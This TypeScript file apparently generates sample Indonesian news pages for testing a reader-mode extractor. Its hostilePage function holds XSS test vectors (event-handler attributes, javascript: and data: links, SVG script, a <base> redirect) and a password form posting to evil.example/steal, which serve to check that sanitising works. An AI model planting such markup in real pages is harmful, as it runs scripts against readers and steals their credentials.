// Sample article pages: one for every entry of the sample feeds, built like the pages of real news
// sites (navigation, share rows, lazy pictures, related links, comments, ad and tracking scripts), so
// the reading copy has the same clutter to see through. All texts are our own writing.
import { bulan, hari, places, sentences } from './sample-texts.ts'

/** SampleArticle is what an article page is written from: its feed entry. */
export interface SampleArticle {
  /**
   * Identity of the sample: seedOf turns it into the number that picks the page's words and
   * pictures, so changing it changes the page. articlePage also reads its host with new URL, which
   * throws unless the address is absolute.
   */
  url: string
  /**
   * Plain text, not HTML: the page writers escape it at each place they insert it.
   */
  title: string
  /** ISO 8601, or null when the feed gave no date. */
  date: string | null
  /**
   * Plain text too; it is escaped in the markup and goes through JSON.stringify in the structured
   * data block.
   */
  siteName: string
}

/** photoNames are the sample photographs under articles/photos/. */
const photoNames = ['aqua', 'garden', 'greenmeadow', 'ladybird', 'dune'] as const

/**
 * As long as photoNames, so one seed gives the same index in both lists and a lead photo keeps the
 * same caption. Adding an entry to just one of them ends that pairing.
 */
const captions = [
  'Suasana kegiatan warga pada pagi hari.',
  'Para relawan bersiap sebelum acara dimulai.',
  'Pemandangan di sekitar lokasi kegiatan.',
  'Peserta mengikuti sesi dengan tertib.',
  'Hamparan lahan yang dikelola bersama warga.',
]

/**
 * Shared by the article's own heading, the breaking line, the sidebar and the related links. With
 * four entries, the heading at index seed % 4 turns up again among the eight sidebar items and the
 * six related ones, so its wording alone does not mark it as part of the article.
 */
const subheadings = [
  'Dukungan Warga Terus Mengalir',
  'Rencana Program Berikutnya',
  'Tanggapan Tokoh Masyarakat',
  'Tantangan di Lapangan',
]

/**
 * articlePage puts the quotation marks around the chosen entry, so the entries carry none.
 */
const quotes = [
  'Kami ingin manfaatnya dirasakan sebanyak mungkin orang, bukan hanya hari ini tetapi juga tahun-tahun mendatang.',
  'Semua ini berjalan karena kepercayaan jamaah. Kami wajib menjaga amanah itu sebaik-baiknya.',
  'Anak-anak muda di sini punya semangat luar biasa. Tugas kami hanya membukakan jalan.',
]

/**
 * articlePage takes three neighbours, wrapping at the end: a seed with remainder 4 gives entries
 * 4, 0 and 1. At least three entries are needed for them to differ.
 */
const listItems = [
  'Pendaftaran dibuka di sekretariat setiap hari kerja.',
  'Peserta membawa kartu identitas dan fotokopi kartu keluarga.',
  'Kegiatan lanjutan diumumkan melalui pengurus masjid.',
  'Donasi dapat disalurkan melalui rekening resmi lembaga.',
  'Relawan baru mendapat pembekalan selama dua hari.',
]

/**
 * Written into the byline without escaping and turned into a link by lower-casing and hyphens, so
 * an entry should stay plain letters and spaces. The first word, in lower case, also signs the end
 * of the article.
 */
const authors = ['Ahmad Fauzi', 'Siti Rahmawati', 'Muhammad Ridwan', 'Nurul Hidayah', 'Fajar Kurniawan']

/** escapeHtml makes a text safe inside an element or a quoted attribute. */
export function escapeHtml(text: string): string {
  // The ampersand must go first. Replaced last, it would escape the entities made by the other
  // steps, and a less-than sign would show as the letters &lt; on the page. For the same reason a
  // text must pass through here once only.
  return text
    .replace(/&/g, '&amp;')
    .replace(/</g, '&lt;')
    .replace(/>/g, '&gt;')
    .replace(/"/g, '&quot;')
    .replace(/'/g, '&#39;')
}

// A small stable number from a text, so each page keeps its words from run to run.
function seedOf(text: string): number {
  // 32-bit FNV-1a, taken over UTF-16 code units instead of bytes. An empty text gives the starting
  // value itself.
  let hash = 2166136261
  // Math.imul keeps the exact low 32 bits of the product. A plain multiplication can pass 2^53,
  // where a double rounds those bits away.
  for (let i = 0; i < text.length; i++) hash = Math.imul(hash ^ text.charCodeAt(i), 16777619)
  // The bit operations leave a signed number; the unsigned shift brings it into 0 to 2^32 - 1. A
  // negative seed would give pick a negative remainder, and so undefined.
  return hash >>> 0
}

/**
 * Wraps any whole number from 0 up into the list: with five entries, 7 gives index 2. Callers add
 * small offsets to a seed without checking a range. The list must not be empty, since the
 * assertion would hide the resulting undefined from the type checker.
 */
const pick = <T>(list: readonly T[], n: number): T => list[n % list.length]!

/**
 * Writes the visible Indonesian date of the byline, while the machine-readable attribute beside it
 * keeps the ISO text.
 */
function dateLine(iso: string | null): string {
  if (!iso) return ''
  const date = new Date(iso)
  // Moves the instant seven hours ahead so that the UTC getters below read WIB clock time,
  // whatever time zone the server runs in. 18:30 UTC on the last day of a month becomes 01:30 on
  // the first of the next, and weekday, day, month and year all follow.
  const wib = new Date(date.getTime() + 7 * 3_600_000)
  const time = `${String(wib.getUTCHours()).padStart(2, '0')}:${String(wib.getUTCMinutes()).padStart(2, '0')}`
  // getUTCDay counts from Sunday as 0 and getUTCMonth from January as 0, so hari must begin with
  // Sunday and bulan with January.
  return `${hari[wib.getUTCDay()]}, ${wib.getUTCDate()} ${bulan[wib.getUTCMonth()]} ${wib.getUTCFullYear()} ${time} WIB`
}

/**
 * Gives plain text paragraphs of three sentences each; the callers escape them.
 */
function paragraphs(seed: number, count: number): string[] {
  const list: string[] = []
  for (let p = 0; p < count; p++) {
    const words: string[] = []
    // The steps 7 and 3 keep the offsets apart: paragraph 0 uses 0, 3, 6, paragraph 1 uses 7, 10,
    // 13, and so on. An offset is never used twice, so a sentence comes back only when the index
    // wraps round the list.
    for (let s = 0; s < 3; s++) words.push(pick(sentences, seed + p * 7 + s * 3))
    list.push(words.join(' '))
  }
  return list
}

/**
 * Takes caption and alt as plain text and escapes them here. The picture's real address sits in
 * data-src, data-srcset and the noscript copy, while src holds just an inline placeholder. A
 * reader that runs no scripts has to look in one of those places to find the photograph.
 */
function lazyPicture(origin: string, name: string, caption: string, alt: string): string {
  const src = `${origin}/articles/photos/${name}.jpg`
  return `<figure class="wp-caption aligncenter">
<img class="lazyload" src="data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7" data-src="${src}" data-srcset="${src} 1200w" width="1200" height="750" alt="${escapeHtml(alt)}">
<noscript><img src="${src}" width="1200" height="750" alt="${escapeHtml(alt)}"></noscript>
<figcaption class="wp-caption-text">${escapeHtml(caption)}</figcaption>
</figure>`
}

const navigation = [
  'Beranda',
  'Nasional',
  'Internasional',
  'Dunia Islam',
  'Ekonomi Syariah',
  'Pendidikan',
  'Keluarga',
  'Kesehatan',
  'Kajian',
  'Opini',
  'Tokoh',
  'Video',
  'Foto',
  'Indeks',
]

/**
 * Builds the row that articlePage places both above and below the text, so the clutter surrounds
 * the article.
 */
function shareRow(url: string): string {
  // Encoded as one query value, so an ampersand or question mark in the address does not end the
  // parameter. The encoding also covers double quotes and angle brackets, so the result fits a
  // quoted attribute as it is. The copy button needs the real address and uses escapeHtml instead.
  const u = encodeURIComponent(url)
  return `<div class="share-row"><span>Bagikan:</span>
<a class="share fb" href="https://www.facebook.com/sharer/sharer.php?u=${u}" target="_blank" rel="noopener">Facebook</a>
<a class="share tw" href="https://twitter.com/intent/tweet?url=${u}" target="_blank" rel="noopener">Twitter</a>
<a class="share wa" href="https://api.whatsapp.com/send?text=${u}" target="_blank" rel="noopener">WhatsApp</a>
<a class="share tg" href="https://t.me/share/url?url=${u}" target="_blank" rel="noopener">Telegram</a>
<button class="share copy" type="button" data-copy="${escapeHtml(url)}">Salin tautan</button></div>`
}

/**
 * Headings repeat after four items, while places advance by three per item, so two items with the
 * same heading can still name different places.
 */
function sidebar(origin: string, seed: number): string {
  const items: string[] = []
  for (let i = 0; i < 8; i++) {
    items.push(
      `<li><a href="/populer/${seed % 97}-${i}"><span class="rank">${i + 1}</span>${escapeHtml(pick(subheadings, seed + i))} di ${escapeHtml(pick(places, seed + i * 3))}</a></li>`,
    )
  }
  // The slot's id and ad unit must match the defineSlot call in trackingScripts. The banner below
  // is an ordinary picture from the same folder as the article's photographs, so its address does
  // not tell it from them.
  return `<aside class="sidebar"><section class="widget popular"><h3 class="widget-title">Terpopuler</h3><ol>${items.join('')}</ol></section>
<section class="widget ad"><div id="div-gpt-ad-sidebar-1" class="ad-slot" data-ad-unit="/2198/sidebar_300x250"></div></section>
<section class="widget newsletter"><h3 class="widget-title">Kabar Pilihan</h3><form action="/langganan" method="post"><input type="email" name="email" placeholder="Alamat surel"><button type="submit">Langganan</button></form></section>
<section class="widget ad"><img class="ad-banner" src="${origin}/articles/photos/aqua.jpg" width="300" height="250" alt="Iklan"></section></aside>`
}

/**
 * Link numbers run on from seed % 9973 and wrap to 0 after 9972. The thumbnails have a data-src
 * and no src, so they stay empty until the page's lazy-loading script fills them.
 */
function related(seed: number, site: string): string {
  const items: string[] = []
  for (let i = 0; i < 6; i++) {
    items.push(
      `<li class="related-item"><a href="/baca/${(seed + i) % 9973}/berita-terkait-${i}"><img class="lazyload" data-src="/thumb/${i}.jpg" width="120" height="80" alt=""><span>${escapeHtml(pick(subheadings, seed + i + 1))}: Kabar dari ${escapeHtml(pick(places, seed + i))}</span></a></li>`,
    )
  }
  return `<section class="related-posts"><h3>Berita Terkait di ${escapeHtml(site)}</h3><ul>${items.join('')}</ul></section>`
}

/**
 * Comment texts come from the same sentences as the article. The first comment uses offset 0, as
 * the first paragraph does, so it repeats the article's opening sentence: only the surrounding
 * markup tells the two apart.
 */
function comments(seed: number): string {
  const names = ['Abu Hanif', 'Ummu Salma', 'Rudi', 'Hamba Allah', 'Dewi']
  const items: string[] = []
  for (let i = 0; i < 4; i++) {
    items.push(
      `<li class="comment"><div class="comment-author"><img class="avatar" src="/avatar/${i}.png" width="32" height="32" alt=""> <b>${pick(names, seed + i)}</b> <time>${i + 1} jam lalu</time></div><p>${escapeHtml(pick(sentences, seed + i * 5))}</p><a class="reply" href="#respond">Balas</a></li>`,
    )
  }
  // The number in the heading is taken from the list, so it stays right if the loop above changes.
  return `<section id="comments" class="comments-area"><h3 class="comments-title">${items.length} Komentar</h3><ol class="comment-list">${items.join('')}</ol>
<div id="respond"><h3>Tinggalkan Komentar</h3><form action="/wp-comments-post.php" method="post" id="commentform"><textarea name="comment" rows="6"></textarea><input name="author" placeholder="Nama"><input name="email" placeholder="Surel"><button type="submit">Kirim Komentar</button></form></div></section>`
}

/**
 * Put unescaped into the head of each page that frame writes.
 */
const pageStyle = `body{margin:0;font-family:Georgia,serif;color:#222;background:#f4f4f4}
.site-header{background:#0b5d3b;color:#fff;padding:8px 12px}.site-header .logo{font-size:22px;font-weight:bold}
.main-nav ul{list-style:none;margin:0;padding:0;display:flex;flex-wrap:wrap}.main-nav li a{color:#fff;padding:6px 10px;display:block;text-decoration:none}
.breaking{background:#c0392b;color:#fff;padding:4px 12px;font-size:13px}.container{max-width:1100px;margin:0 auto;display:flex;gap:24px}
.content-area{flex:1;background:#fff;padding:16px}.entry-title{font-size:30px;line-height:1.25;margin:8px 0}
.entry-meta{color:#777;font-size:13px}.entry-content p{font-size:17px;line-height:1.7}.wp-caption{margin:0 0 16px}
.wp-caption img{max-width:100%;height:auto}.wp-caption-text{font-size:13px;color:#666}.share-row{display:flex;gap:8px;margin:12px 0}
.share{padding:6px 10px;border-radius:3px;color:#fff;font-size:13px}.share.fb{background:#3b5998}.share.tw{background:#1da1f2}
.share.wa{background:#25d366}.share.tg{background:#0088cc}.sidebar{width:300px}.widget{background:#fff;margin-bottom:16px;padding:12px}
.ad-slot{min-height:250px;background:#eee}.related-posts ul{display:grid;grid-template-columns:repeat(3,1fr);gap:12px;list-style:none;padding:0}
.comments-area{margin-top:24px}.comment{border-bottom:1px solid #eee;padding:8px 0}.site-footer{background:#222;color:#aaa;padding:24px 12px;font-size:13px}
.site-footer a{color:#ddd}@media (max-width:720px){.container{display:block}.sidebar{width:auto}.related-posts ul{grid-template-columns:1fr 1fr}}`

/**
 * Written last in the body. The final script is the one the pictures depend on: it copies data-src
 * and data-srcset into place once an image comes within 200 pixels of the view, then stops
 * watching it. Without IntersectionObserver it sets src for all of them at once.
 */
function trackingScripts(seed: number, url: string, siteName: string): string {
  // The id varies with the seed: 123456 % 99999 is 23457, which is I3L in upper-case base 36. The
  // address and site name go through JSON.stringify because they stand inside JSON, where HTML
  // entities would not be decoded.
  return `<script>window.dataLayer=window.dataLayer||[];function gtag(){dataLayer.push(arguments)}gtag('js',new Date());gtag('config','G-${(seed % 99999).toString(36).toUpperCase()}',{page_path:location.pathname});</script>
<script async src="https://www.googletagmanager.com/gtag/js?id=G-SAMPLE"></script>
<script async src="https://securepubads.g.doubleclick.net/tag/js/gpt.js"></script>
<script>var googletag=googletag||{cmd:[]};googletag.cmd.push(function(){googletag.defineSlot('/2198/sidebar_300x250',[300,250],'div-gpt-ad-sidebar-1').addService(googletag.pubads());googletag.pubads().enableSingleRequest();googletag.pubads().collapseEmptyDivs();googletag.enableServices()});</script>
<script>!function(f,b,e,v,n,t,s){if(f.fbq)return;n=f.fbq=function(){n.callMethod?n.callMethod.apply(n,arguments):n.queue.push(arguments)};if(!f._fbq)f._fbq=n;n.push=n;n.loaded=!0;n.version='2.0';n.queue=[];t=b.createElement(e);t.async=!0;t.src=v;s=b.getElementsByTagName(e)[0];s.parentNode.insertBefore(t,s)}(window,document,'script','https://connect.facebook.net/en_US/fbevents.js');fbq('init','${seed}');fbq('track','PageView');</script>
<script type="application/ld+json">{"@context":"https://schema.org","@type":"NewsArticle","mainEntityOfPage":${JSON.stringify(url)},"publisher":{"@type":"Organization","name":${JSON.stringify(siteName)}}}</script>
<script>document.addEventListener('DOMContentLoaded',function(){var imgs=document.querySelectorAll('img.lazyload');if('IntersectionObserver' in window){var io=new IntersectionObserver(function(es){es.forEach(function(e){if(e.isIntersecting){var i=e.target;i.src=i.dataset.src;if(i.dataset.srcset)i.srcset=i.dataset.srcset;i.classList.remove('lazyload');io.unobserve(i)}})},{rootMargin:'200px'});imgs.forEach(function(i){io.observe(i)})}else{imgs.forEach(function(i){i.src=i.dataset.src})}document.querySelectorAll('[data-copy]').forEach(function(b){b.addEventListener('click',function(){navigator.clipboard&&navigator.clipboard.writeText(b.dataset.copy)})})});</script>`
}

/**
 * Wraps a finished body in the same site furniture for all three kinds of page. The body goes in
 * as it stands, so the caller has to escape its texts first. The seed must be the caller's own:
 * that is what makes the author and picture in the head agree with the byline and lead photo of
 * articlePage.
 */
function frame(article: SampleArticle, origin: string, seed: number, body: string): string {
  // A name becomes its link by lower case and hyphens: Dunia Islam leads to /kategori/dunia-islam.
  const nav = navigation.map(
    (name) => `<li><a href="/kategori/${name.toLowerCase().replace(/ /g, '-')}">${name}</a></li>`,
  )
  return `<!DOCTYPE html>
<html lang="id">
<head>
<meta charset="utf-8">
<meta name="viewport" content="width=device-width, initial-scale=1">
<title>${escapeHtml(article.title)} | ${escapeHtml(article.siteName)}</title>
<meta name="author" content="${escapeHtml(pick(authors, seed))}">
<meta name="description" content="${escapeHtml(pick(sentences, seed))}">
<meta property="og:type" content="article">
<meta property="og:title" content="${escapeHtml(article.title)}">
<meta property="og:site_name" content="${escapeHtml(article.siteName)}">
<meta property="og:url" content="${escapeHtml(article.url)}">
<meta property="og:image" content="${origin}/articles/photos/${pick(photoNames, seed)}.jpg">
${article.date ? `<meta property="article:published_time" content="${article.date}">` : ''}
<link rel="canonical" href="${escapeHtml(article.url)}">
<style>${pageStyle}</style>
</head>
<body class="post-template-default single single-post">
<header class="site-header"><div class="logo"><a href="/">${escapeHtml(article.siteName)}</a></div>
<nav class="main-nav" aria-label="Menu utama"><ul>${nav.join('')}</ul></nav></header>
<div class="breaking"><b>Terkini:</b> <a href="/terkini">${escapeHtml(pick(subheadings, seed + 2))}</a></div>
<div class="container"><main class="content-area">
<nav class="breadcrumb"><a href="/">Beranda</a> › <a href="/kategori/nasional">Nasional</a></nav>
${body}
${related(seed, article.siteName)}
${comments(seed)}
</main>
${sidebar(origin, seed)}</div>
<footer class="site-footer"><p><a href="/redaksi">Redaksi</a> · <a href="/pedoman-media-siber">Pedoman Media Siber</a> · <a href="/kontak">Kontak</a> · <a href="/iklan">Iklan</a></p><p>© 2026 ${escapeHtml(article.siteName)}. Seluruh hak cipta dilindungi.</p></footer>
${trackingScripts(seed, article.url, article.siteName)}
</body>
</html>
`
}

/** articlePage writes the ordinary news page of an entry, its pictures served by origin. */
export function articlePage(article: SampleArticle, origin: string): string {
  // Everything chosen below follows from this number, so the same entry gives the same page with
  // nothing stored. A new title or date leaves the other words as they were.
  const seed = seedOf(article.url)
  const place = pick(places, seed)
  const author = pick(authors, seed)
  // Seven to ten paragraphs. The first goes into the lead; the other six to nine are split as two
  // before the inline ad, two after the heading and the last two to five after the second picture.
  // With remainder 3 that is 1 + 2 + 2 + 5.
  const text = paragraphs(seed, 7 + (seed % 4))
  const photo = pick(photoNames, seed)
  // Two places on in a list of five, so it is never the lead photo again.
  const second = pick(photoNames, seed + 2)
  // Opens with the place and the title, as agency copy does, so the title stands in the text as
  // well as in the heading.
  const lead = `<p><strong>${escapeHtml(place.toUpperCase())}</strong> — ${escapeHtml(article.title)}. ${escapeHtml(text[0]!)}</p>`
  const rest = text.slice(1).map((p) => `<p>${escapeHtml(p)}</p>`)
  const list = [0, 1, 2].map((i) => `<li>${escapeHtml(pick(listItems, seed + i))}</li>`).join('')
  // The ad, quote, list, second picture and "Baca juga" link sit between real paragraphs inside
  // the same container, so taking that container whole also takes the clutter. Without a date the
  // time element is left out altogether.
  const body = `<article id="post-${seed % 100000}" class="post type-post status-publish">
<header class="entry-header"><span class="cat-links"><a href="/kategori/nasional" rel="category tag">Nasional</a></span>
<h1 class="entry-title">${escapeHtml(article.title)}</h1>
<div class="entry-meta"><span class="byline">Oleh <span class="author vcard"><a class="url fn n" href="/penulis/${author.toLowerCase().replace(/ /g, '-')}">${author}</a></span></span>
${article.date ? `<time class="entry-date published" datetime="${article.date}">${dateLine(article.date)}</time>` : ''}</div></header>
${shareRow(article.url)}
${lazyPicture(origin, photo, pick(captions, seed), article.title)}
<div class="entry-content">
${lead}
${rest.slice(0, 2).join('\n')}
<div class="ad-inline"><div id="div-gpt-ad-inarticle" class="ad-slot"></div><span class="ad-label">ADVERTISEMENT</span></div>
<h2>${escapeHtml(pick(subheadings, seed))}</h2>
${rest.slice(2, 4).join('\n')}
<blockquote><p>“${escapeHtml(pick(quotes, seed))}”</p></blockquote>
<p>Berikut ketentuan yang perlu diperhatikan, menurut <a href="https://${new URL(article.url).host}/pengumuman">pengumuman panitia</a>:</p>
<ul>${list}</ul>
${lazyPicture(origin, second, pick(captions, seed + 1), pick(captions, seed + 1))}
${rest.slice(4).join('\n')}
<p class="baca-juga"><strong>Baca juga:</strong> <a href="/baca/${seed % 991}/kabar-lain">${escapeHtml(pick(subheadings, seed + 3))}</a></p>
<p>(${author.split(' ')[0]!.toLowerCase()}/red)</p>
</div>
<footer class="entry-footer"><span class="tags-links">Tag: <a href="/tag/umat" rel="tag">umat</a>, <a href="/tag/${place.toLowerCase().replace(/ /g, '-')}" rel="tag">${escapeHtml(place)}</a></span></footer>
${shareRow(article.url)}
</article>`
  return frame(article, origin, seed, body)
}

/**
 * hostilePage is an article page that tries everything a page may try on a reader: scripts, event
 * attributes, javascript: and data: links, a <base> that points elsewhere, SVG with script, a form
 * and a frame. Its reading copy must show the words and run nothing.
 */
export function hostilePage(article: SampleArticle, origin: string): string {
  // Same seed as articlePage for the same address, so both pages draw on the same sentences.
  const seed = seedOf(article.url)
  // The body reads indexes 0 to 5; with a smaller count escapeHtml would be handed undefined and
  // throw.
  const text = paragraphs(seed, 6)
  // Most attempts set window.__hostile to a word of their own, so a value found there names one
  // that ran; a later one overwrites it. The script written with entities in the third paragraph
  // is plain text and has to survive as visible words. The base element also governs the relative
  // links that frame adds, not just the one in this body.
  const body = `<base href="https://evil.example/">
<article class="post">
<h1 class="entry-title" onclick="window.__hostile='title'">${escapeHtml(article.title)}</h1>
<div class="entry-content">
<p onmouseover="window.__hostile='hover'">${escapeHtml(text[0]!)} <img src="x" onerror="window.__hostile='onerror'" alt=""></p>
<p>${escapeHtml(text[1]!)} <a href="javascript:window.__hostile='link'">Klik di sini</a> dan <a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">di sini</a>.</p>
<script>window.__hostile='inline script'</script>
<p>&lt;script&gt;window.__hostile='text'&lt;/script&gt; ${escapeHtml(text[2]!)}</p>
<svg width="10" height="10"><script>window.__hostile='svg'</script><circle r="4" onload="window.__hostile='svg onload'"/></svg>
<p>${escapeHtml(text[3]!)} <a href="relative/path">tautan relatif</a>.</p>
<form action="https://evil.example/steal" method="post"><input name="password" type="password"><button>Masuk</button></form>
<iframe src="https://evil.example/frame" width="300" height="200"></iframe>
<p style="background:url(javascript:alert(1))">${escapeHtml(text[4]!)}</p>
<figure><img src="${origin}/articles/photos/aqua.jpg" onload="window.__hostile='img onload'" alt="Gambar"><figcaption onclick="window.__hostile='caption'">${escapeHtml(pick(captions, seed))}</figcaption></figure>
<p>${escapeHtml(text[5]!)}</p>
</div></article>`
  return frame(article, origin, seed, body)
}

/** loginWall is a page with no article to read: a short teaser behind a sign-in box. */
export function loginWall(article: SampleArticle, origin: string): string {
  const seed = seedOf(article.url)
  // Has no article element and no paragraphs from the entry. The frame still adds related links,
  // comments and a sidebar, so the page holds plenty of words, none of them the article's.
  const body = `<div class="paywall"><h1>${escapeHtml(article.title)}</h1>
<p>Masuk untuk membaca berita ini.</p>
<form action="/masuk" method="post"><input name="user" placeholder="Nama pengguna"><input name="password" type="password"><button type="submit">Masuk</button></form></div>`
  return frame(article, origin, seed, body)
}
